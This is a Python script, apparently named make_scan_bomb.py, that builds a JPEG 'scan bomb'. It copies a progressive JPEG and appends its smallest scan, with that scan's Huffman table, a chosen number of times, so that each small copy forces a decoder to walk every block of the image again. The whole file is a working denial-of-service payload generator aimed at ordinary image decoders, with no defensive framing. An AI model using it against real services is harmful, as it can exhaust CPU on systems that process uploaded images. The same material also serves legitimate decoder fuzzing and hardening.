"""Makes a progressive JPEG whose decode takes a very long time: after the real scans of a
picture, one tiny scan (its Huffman table and a few bytes of end-of-band runs that cover every
block) is repeated many times. Each copy is a few dozen bytes, yet makes a decoder walk all the
blocks of the picture again.

Usage: make_scan_bomb.py PROGRESSIVE.jpg OUT.jpg COPIES
"""
import struct
import sys


def scans(data):
    """The header before the first scan, and each scan with the tables written just before it."""
    pos, chunk_start, head, chunks = 2, None, None, []
    while data[pos + 1] != 0xD9:  # EOI
        marker = data[pos + 1]
        end = pos + 2 + struct.unpack(">H", data[pos + 2:pos + 4])[0]
        if marker == 0xC4 and chunk_start is None:  # DHT
            chunk_start = pos
        if marker == 0xDA:  # SOS: entropy-coded data runs to the next marker that is not a restart
            while not (data[end] == 0xFF and data[end + 1] != 0 and not 0xD0 <= data[end + 1] <= 0xD7):
                end += 1
            start = pos if chunk_start is None else chunk_start
            head = start if head is None else head
            chunks.append(data[start:end])
            chunk_start = None
        pos = end
    return data[:head], chunks


source, target, copies = sys.argv[1], sys.argv[2], int(sys.argv[3])
head, chunks = scans(open(source, "rb").read())
smallest = min(chunks, key=len)
with open(target, "wb") as out:
    out.write(head + b"".join(chunks) + smallest * copies + b"\xff\xd9")
